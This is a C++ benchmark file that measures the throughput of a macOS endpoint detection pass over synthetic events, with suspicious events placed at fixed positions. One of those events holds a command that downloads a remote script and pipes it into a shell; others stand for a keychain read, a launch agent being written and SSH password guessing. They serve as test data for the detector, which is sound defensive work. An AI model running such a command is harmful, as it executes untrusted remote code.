/*
 * Measures the throughput of the detection pass over synthetic endpoint events held in memory. One
 * generator builds a capture from a fixed seed, mixing weighted random activity with suspicious
 * events at fixed positions. Each benchmark keeps its capture in a static vector, takes a list of
 * pointers into it, and times only the repeated calls to Detections::run on that list. The first
 * uses the whole mix, the second just the exec events.
 */
#include "Analysis/Detections.h"
#include "ES/UserResolver.h"

#include "Support/SplitMix64.h"

#include <benchmark/benchmark.h>

#include <chrono>
#include <cstdint>
#include <string>
#include <vector>

namespace {

// Deterministic source of choices, so every run measures the same capture.
using Random = SplitMix64;

ESProcessInfo makeProcess(std::string path, std::int32_t pid, bool isPlatform)
{
    ESProcessInfo p;
    p.path = std::move(path);
    p.pid = pid;
    p.pidversion = 1;
    p.auid = 501;
    p.euid = 501;
    p.ruid = 501;
    p.csFlags = 0x1;
    p.isPlatform = isPlatform;
    p.signingID = isPlatform ? "com.apple.tool" : "com.example.app";
    if (!isPlatform)
        p.teamID = "ABCDE12345";
    return p;
}

// Order matters: makeCapture treats index 3 and up as platform binaries and uses 200 plus the
// index as the pid, so Finder at index 3 becomes platform process 203. A new third-party app
// belongs before Finder, with that limit raised to match.
const char* const kApps[] = {
    "/Applications/Safari.app/Contents/MacOS/Safari",
    "/Applications/Slack.app/Contents/MacOS/Slack",
    "/Applications/Visual Studio Code.app/Contents/MacOS/Electron",
    "/System/Library/CoreServices/Finder.app/Contents/MacOS/Finder",
    "/usr/libexec/mds_stores",
    "/usr/sbin/cfprefsd",
};
const char* const kFiles[] = {
    "/Users/alice/Library/Caches/com.example.app/cache.db",
    "/Users/alice/Documents/report.docx",
    "/System/Library/Frameworks/AppKit.framework/Resources/Info.plist",
    "/private/var/db/mds/messages/se_SecurityMessages",
    "/Users/alice/Library/Preferences/com.example.app.plist",
    "/usr/share/zoneinfo/Europe/Paris",
};
const char* const kTools[]
    = {"/bin/ls", "/usr/bin/git", "/usr/bin/grep", "/bin/cat", "/usr/bin/sed", "/usr/bin/xcrun"};

// A capture of mostly routine activity with a suspicious event every few thousand.
std::vector<ESEvent> makeCapture(std::size_t count)
{
    // The number and order of draws shape the capture: an extra call to below() changes the random
    // choices of all later events, so timings no longer compare with earlier runs.
    Random random{42};
    TextInterner texts; // the events share their texts, as the reader's do
    const TextInterner::Scope interning(texts);
    std::vector<ESEvent> events(count);
    const auto start = std::chrono::sys_seconds(std::chrono::seconds(1'700'000'000));
    for (std::size_t i = 0; i < count; ++i) {
        ESEvent& e = events[i];
        e.id = EventID{static_cast<std::int64_t>(i + 1)};
        // Events are 3 ms apart, so a million of them span about 50 minutes.
        e.time = start + std::chrono::milliseconds(i * 3);
        const std::size_t app = random.below(std::size(kApps));
        e.process = makeProcess(kApps[app], static_cast<std::int32_t>(200 + app), app >= 3);
        // Drawn even when a fixed position below overrides it. The limits are cumulative: 30%
        // open, 20% write, 25% close, 12% exec, 5% authentication, 4% fork and 4% exit.
        const std::size_t pick = random.below(100);
        if (i % 5000 == 17) { // suspicious: staged download run through a shell
            e.type = "exec";
            e.target = makeProcess("/usr/bin/curl", static_cast<std::int32_t>(9000 + i % 1000), true);
            e.args = {"curl", "-fsSL", "http://203.0.113.9/stage.sh", "|", "sh"};
        } else if (i % 5000 == 1017) { // suspicious: keychain read by a foreign process
            e.type = "open";
            e.paths = {"/Users/alice/Library/Keychains/login.keychain-db"};
        } else if (i % 5000 == 2017) { // suspicious: launch agent written
            e.type = "create";
            e.paths = {"/Users/alice/Library/LaunchAgents/com.update.agent.plist"};
        } else if (i % 5000 >= 3017 && i % 5000 < 3023) { // suspicious: password guessing
            // Six consecutive events per block of 5,000 share one address and user name, with 15
            // ms from first to last.
            e.type = "openssh_login";
            e.success = false;
            e.address = "198.51.100.23";
            e.username = "admin";
        } else if (pick < 30) {
            e.type = "open";
            e.paths = {kFiles[random.below(std::size(kFiles))]};
        } else if (pick < 50) {
            e.type = "write";
            e.paths = {kFiles[random.below(std::size(kFiles))]};
        } else if (pick < 75) {
            e.type = "close";
            e.paths = {kFiles[random.below(std::size(kFiles))]};
        } else if (pick < 87) {
            e.type = "exec";
            const char* tool = kTools[random.below(std::size(kTools))];
            e.target = makeProcess(tool, static_cast<std::int32_t>(5000 + i % 20000), true);
            // The first argument is the tool's base name: "/usr/bin/git" has its last slash at 8,
            // so the text from 9 on is "git".
            e.args = {std::string(tool).substr(std::string(tool).rfind('/') + 1), "--color=auto", "-la",
                "/Users/alice/Projects/quessabrin/src"};
        } else if (pick < 92) {
            e.type = "authentication";
            e.success = true;
            e.username = "alice";
        } else if (pick < 96) {
            e.type = "fork";
        } else {
            e.type = "exit";
        }
        e.detail = e.paths.empty() ? SharedText() : e.paths.front();
    }
    return events;
}

// The pointers stay valid only while the vector is neither resized nor destroyed, which is why
// both callers pass a static one.
std::vector<const ESEvent*> pointersTo(const std::vector<ESEvent>& events)
{
    std::vector<const ESEvent*> pointers;
    pointers.reserve(events.size());
    for (const ESEvent& e : events)
        pointers.push_back(&e);
    return pointers;
}

void BM_DetectionPass(benchmark::State& state)
{
    // Static because the library may call this function several times while choosing an iteration
    // count; the million events are built once, before the timed loop.
    static const std::vector<ESEvent> events = makeCapture(1'000'000);
    const auto pointers = pointersTo(events);
    std::size_t findings = 0;
    for (auto _ : state) {
        auto result = Detections::run(pointers, UserResolver::shared());
        findings = result.size();
        benchmark::DoNotOptimize(result);
    }
    state.counters["findings"] = static_cast<double>(findings);
    state.SetItemsProcessed(static_cast<std::int64_t>(state.iterations() * pointers.size()));
}
BENCHMARK(BM_DetectionPass)->Unit(benchmark::kMillisecond);

// The exec rules alone: every event is a routine exec, so every event runs the
// location, signer and 24 command-rule tests.
void BM_DetectionPassExecOnly(benchmark::State& state)
{
    static const std::vector<ESEvent> events = [] {
        std::vector<ESEvent> all = makeCapture(200'000);
        std::vector<ESEvent> execs;
        for (ESEvent& e : all) {
            // Keeps the staged curl runs too: 200,000 events give 40 of them beside roughly 24,000
            // routine execs.
            if (e.type == "exec")
                execs.push_back(std::move(e));
        }
        return execs;
    }();
    const auto pointers = pointersTo(events);
    for (auto _ : state) {
        auto result = Detections::run(pointers, UserResolver::shared());
        benchmark::DoNotOptimize(result);
    }
    // Counts the execs kept, not the 200,000 generated, so the rate is execs per second.
    state.SetItemsProcessed(static_cast<std::int64_t>(state.iterations() * pointers.size()));
}
BENCHMARK(BM_DetectionPassExecOnly)->Unit(benchmark::kMillisecond);

} // namespace

BENCHMARK_MAIN();
